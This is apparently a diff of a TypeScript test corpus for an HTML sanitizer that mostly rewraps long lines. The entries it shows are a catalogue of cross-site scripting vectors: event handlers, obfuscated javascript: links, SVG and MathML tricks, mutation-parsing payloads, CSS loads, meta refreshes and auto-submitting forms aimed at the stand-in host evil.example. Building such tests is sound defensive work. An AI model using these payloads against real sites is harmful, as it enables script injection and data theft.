@@ -3,7 +3,8 @@
 // evil.example. Pictures, audio and video that a text names plainly by an http(s) address are
 // content, not tricks, and are left out: the page policy decides on them.
 
-export type Family = 'script' | 'handler' | 'scheme' | 'svg-mathml' | 'mutation' | 'css' | 'refresh' | 'frame' | 'base' | 'form';
+export type Family =
+  'script' | 'handler' | 'scheme' | 'svg-mathml' | 'mutation' | 'css' | 'refresh' | 'frame' | 'base' | 'form';
 
 export interface Payload {
   id: string;
@@ -30,7 +31,11 @@ const entries: [Family, string, string][] = [
   ['handler', 'img-onerror', `<img src="x" onerror="__hit('img-onerror')">`],
   ['handler', 'img-onerror-case', `<IMG SRC=x OnErRoR=__hit('img-onerror-case')>`],
   ['handler', 'img-slash', `<img/src/onerror=__hit('img-slash')>`],
-  ['handler', 'img-onload-data', `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="__hit('img-onload-data')">`],
+  [
+    'handler',
+    'img-onload-data',
+    `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="__hit('img-onload-data')">`,
+  ],
   ['handler', 'body-onload', `<body onload="__hit('body-onload')">x</body>`],
   ['handler', 'svg-onload', `<svg onload="__hit('svg-onload')"></svg>`],
   ['handler', 'details-ontoggle', `<details open ontoggle="__hit('details-ontoggle')"><summary>s</summary>x</details>`],
@@ -47,12 +52,20 @@ const entries: [Family, string, string][] = [
   ['scheme', 'a-javascript', `<a href="javascript:__hit('a-javascript')">x</a>`],
   ['scheme', 'a-javascript-case', `<a href="JaVaScRiPt:__hit('a-javascript-case')">x</a>`],
   ['scheme', 'a-javascript-tab', `<a href="java&#09;script:__hit('a-javascript-tab')">x</a>`],
-  ['scheme', 'a-javascript-entities', `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit('a-javascript-entities')">x</a>`],
+  [
+    'scheme',
+    'a-javascript-entities',
+    `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__hit('a-javascript-entities')">x</a>`,
+  ],
   ['scheme', 'a-javascript-space', `<a href=" &#14;javascript:__hit('a-javascript-space')">x</a>`],
   ['scheme', 'a-vbscript', `<a href="vbscript:msgbox(1)">x</a>`],
   ['scheme', 'a-data-html', `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>`],
   ['scheme', 'img-javascript', `<img src="javascript:__hit('img-javascript')">`],
-  ['scheme', 'img-data-svg', `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='__hit(1)'/>">`],
+  [
+    'scheme',
+    'img-data-svg',
+    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='__hit(1)'/>">`,
+  ],
   ['scheme', 'img-protocol-relative', `<img src="//evil.example/p.png">`],
   ['scheme', 'img-backslash', `<img src="\\\\evil.example\\p.png">`],
   ['scheme', 'img-slash-backslash', `<img src="/\\evil.example/p.png">`],
@@ -60,28 +73,76 @@ const entries: [Family, string, string][] = [
   ['scheme', 'img-tab-host', `<img src="/&#09;/evil.example/p.png">`],
   ['scheme', 'video-poster-javascript', `<video poster="javascript:__hit('video-poster-javascript')"></video>`],
   ['scheme', 'srcset', `<img src="/static/logo.png" srcset="${EVIL}/s.png 2x">`],
-  ['scheme', 'picture-source-srcset', `<picture><source srcset="${EVIL}/ps.png"><img src="/static/logo.png"></picture>`],
+  [
+    'scheme',
+    'picture-source-srcset',
+    `<picture><source srcset="${EVIL}/ps.png"><img src="/static/logo.png"></picture>`,
+  ],
   ['scheme', 'a-ping', `<a href="/pages/tab/tab01/index" ping="${EVIL}/ping">x</a>`],
 
   // SVG and MathML
-  ['svg-mathml', 'svg-a-xlink', `<svg><a xlink:href="javascript:__hit('svg-a-xlink')"><text x="10" y="20">x</text></a></svg>`],
-  ['svg-mathml', 'svg-animate-href', `<svg><a><animate attributeName="href" values="javascript:__hit('svg-animate-href')"/><text x="10" y="20">x</text></a></svg>`],
+  [
+    'svg-mathml',
+    'svg-a-xlink',
+    `<svg><a xlink:href="javascript:__hit('svg-a-xlink')"><text x="10" y="20">x</text></a></svg>`,
+  ],
+  [
+    'svg-mathml',
+    'svg-animate-href',
+    `<svg><a><animate attributeName="href" values="javascript:__hit('svg-animate-href')"/><text x="10" y="20">x</text></a></svg>`,
+  ],
   ['svg-mathml', 'svg-set-onload', `<svg><set attributeName="onload" to="__hit('svg-set-onload')"/></svg>`],
-  ['svg-mathml', 'svg-animate-onbegin', `<svg><animate onbegin="__hit('svg-animate-onbegin')" attributeName="x" dur="1s"/></svg>`],
-  ['svg-mathml', 'svg-foreignobject', `<svg><foreignObject><img src="x" onerror="__hit('svg-foreignobject')"></foreignObject></svg>`],
-  ['svg-mathml', 'svg-image', `<svg><image href="${EVIL}/i.png"/><image xlink:href="x" onerror="__hit('svg-image')"/></svg>`],
-  ['svg-mathml', 'svg-use', `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='__hit(1)'/&gt;&lt;/svg&gt;#x"/></svg>`],
-  ['svg-mathml', 'svg-feimage', `<svg><filter id="f"><feImage href="${EVIL}/fe.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`],
+  [
+    'svg-mathml',
+    'svg-animate-onbegin',
+    `<svg><animate onbegin="__hit('svg-animate-onbegin')" attributeName="x" dur="1s"/></svg>`,
+  ],
+  [
+    'svg-mathml',
+    'svg-foreignobject',
+    `<svg><foreignObject><img src="x" onerror="__hit('svg-foreignobject')"></foreignObject></svg>`,
+  ],
+  [
+    'svg-mathml',
+    'svg-image',
+    `<svg><image href="${EVIL}/i.png"/><image xlink:href="x" onerror="__hit('svg-image')"/></svg>`,
+  ],
+  [
+    'svg-mathml',
+    'svg-use',
+    `<svg><use href="data:image/svg+xml,&lt;svg id='x' xmlns='http://www.w3.org/2000/svg'&gt;&lt;image href='1' onerror='__hit(1)'/&gt;&lt;/svg&gt;#x"/></svg>`,
+  ],
+  [
+    'svg-mathml',
+    'svg-feimage',
+    `<svg><filter id="f"><feImage href="${EVIL}/fe.png"/></filter><rect width="9" height="9" filter="url(#f)"/></svg>`,
+  ],
   ['svg-mathml', 'svg-desc-img', `<svg><desc><img src="x" onerror="__hit('svg-desc-img')"></desc></svg>`],
   ['svg-mathml', 'math-href', `<math href="javascript:__hit('math-href')"><mi>x</mi></math>`],
-  ['svg-mathml', 'math-maction', `<math><maction actiontype="statusline" xlink:href="javascript:__hit('math-maction')"><mi>x</mi></maction></math>`],
-  ['svg-mathml', 'math-mglyph', `<math><mtext><mglyph><svg><mtext><style><img src=x onerror="__hit('math-mglyph')"></style></mtext></svg></mglyph></mtext></math>`],
+  [
+    'svg-mathml',
+    'math-maction',
+    `<math><maction actiontype="statusline" xlink:href="javascript:__hit('math-maction')"><mi>x</mi></maction></math>`,
+  ],
+  [
+    'svg-mathml',
+    'math-mglyph',
+    `<math><mtext><mglyph><svg><mtext><style><img src=x onerror="__hit('math-mglyph')"></style></mtext></svg></mglyph></mtext></math>`,
+  ],
 
   // markup that reads differently after a second parse
   ['mutation', 'mx-noscript', `<noscript><p title="</noscript><img src=x onerror=__hit('mx-noscript')>"></noscript>`],
   ['mutation', 'mx-svg-style', `<svg></p><style><a id="</style><img src=1 onerror=__hit('mx-svg-style')>">`],
-  ['mutation', 'mx-math-table', `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__hit('mx-math-table')&gt;">`],
-  ['mutation', 'mx-form-math', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=__hit('mx-form-math')>`],
+  [
+    'mutation',
+    'mx-math-table',
+    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=__hit('mx-math-table')&gt;">`,
+  ],
+  [
+    'mutation',
+    'mx-form-math',
+    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=__hit('mx-form-math')>`,
+  ],
   ['mutation', 'mx-svg-style-img', `<svg><style><img src=x onerror=__hit('mx-svg-style-img')></style></svg>`],
   ['mutation', 'mx-template', `<template><img src=x onerror=__hit('mx-template')></template>`],
   ['mutation', 'mx-xmp', `<xmp><img src=x onerror=__hit('mx-xmp')></xmp>`],
@@ -89,7 +150,11 @@ const entries: [Family, string, string][] = [
   ['mutation', 'mx-textarea', `<textarea><img src=x onerror=__hit('mx-textarea')></textarea>`],
   ['mutation', 'mx-title', `<title><img src=x onerror=__hit('mx-title')></title>`],
   ['mutation', 'mx-unclosed-attr', `<img src="x" alt="<img src=x onerror=__hit('mx-unclosed-attr')>`],
-  ['mutation', 'mx-selectedcontent', `<select><option><img src=x onerror=__hit('mx-selectedcontent')></option></select>`],
+  [
+    'mutation',
+    'mx-selectedcontent',
+    `<select><option><img src=x onerror=__hit('mx-selectedcontent')></option></select>`,
+  ],
 
   // styles that load, run or cover
   ['css', 'style-import', `<style>@import '${EVIL}/i.css';</style><p>x</p>`],
@@ -104,13 +169,21 @@ const entries: [Family, string, string][] = [
   ['css', 'attr-border-image', `<div style="border:4px solid;border-image:url(${EVIL}/bi.png) 30">x</div>`],
   ['css', 'attr-content', `<p style="content:url(${EVIL}/ct.png)">x</p>`],
   ['css', 'attr-expression', `<div style="width:expression(__hit('attr-expression'))">x</div>`],
-  ['css', 'table-background', `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">x</td></tr></table>`],
+  [
+    'css',
+    'table-background',
+    `<table background="${EVIL}/t.png"><tr><td background="${EVIL}/td.png">x</td></tr></table>`,
+  ],
   ['css', 'link-stylesheet', `<link rel="stylesheet" href="${EVIL}/l.css"><p>x</p>`],
   ['css', 'link-preload', `<link rel="prefetch" href="${EVIL}/pf"><link rel="dns-prefetch" href="//evil.example">`],
 
   // refreshes and redirects
   ['refresh', 'meta-refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
-  ['refresh', 'meta-refresh-javascript', `<meta http-equiv="refresh" content="0;url=javascript:__hit('meta-refresh-javascript')">`],
+  [
+    'refresh',
+    'meta-refresh-javascript',
+    `<meta http-equiv="refresh" content="0;url=javascript:__hit('meta-refresh-javascript')">`,
+  ],
   ['refresh', 'meta-refresh-self', `<meta http-equiv="refresh" content="0">`],
   ['refresh', 'meta-refresh-svg', `<svg><meta http-equiv="refresh" content="0;url=${EVIL}/svg"></svg>`],
   ['refresh', 'meta-csp', `<meta http-equiv="Content-Security-Policy" content="default-src *"><p>x</p>`],
@@ -131,10 +204,18 @@ const entries: [Family, string, string][] = [
   ['base', 'base-target', `<base target="_blank"><a href="/pages/tab/tab01/index">x</a>`],
 
   // forms that submit, alone or with a button
-  ['form', 'form-action', `<form action="${EVIL}/f" method="post"><input name="a" value="b"><button>go</button></form>`],
+  [
+    'form',
+    'form-action',
+    `<form action="${EVIL}/f" method="post"><input name="a" value="b"><button>go</button></form>`,
+  ],
   ['form', 'button-formaction', `<button formaction="javascript:__hit('button-formaction')">go</button>`],
   ['form', 'input-image', `<input type="image" src="${EVIL}/ii.png">`],
-  ['form', 'form-autosubmit', `<form id="f" action="${EVIL}/auto"></form><img src=x onerror="document.getElementById('f').submit()">`],
+  [
+    'form',
+    'form-autosubmit',
+    `<form id="f" action="${EVIL}/auto"></form><img src=x onerror="document.getElementById('f').submit()">`,
+  ],
 ];
 
 export const CORPUS: Payload[] = entries.map(([family, id, html]) => ({ id, family, html }));
@@ -159,7 +240,8 @@ function texts(): HostileText[] {
   const out: HostileText[] = [];
   const shared = new Map<Family, Payload[]>();
   for (const payload of CORPUS) {
-    if (ALONE_FAMILIES.has(payload.family) || ALONE.has(payload.id)) out.push({ label: payload.id, html: payload.html });
+    if (ALONE_FAMILIES.has(payload.family) || ALONE.has(payload.id))
+      out.push({ label: payload.id, html: payload.html });
     else shared.set(payload.family, [...(shared.get(payload.family) ?? []), payload]);
   }
   for (const payloads of shared.values()) {
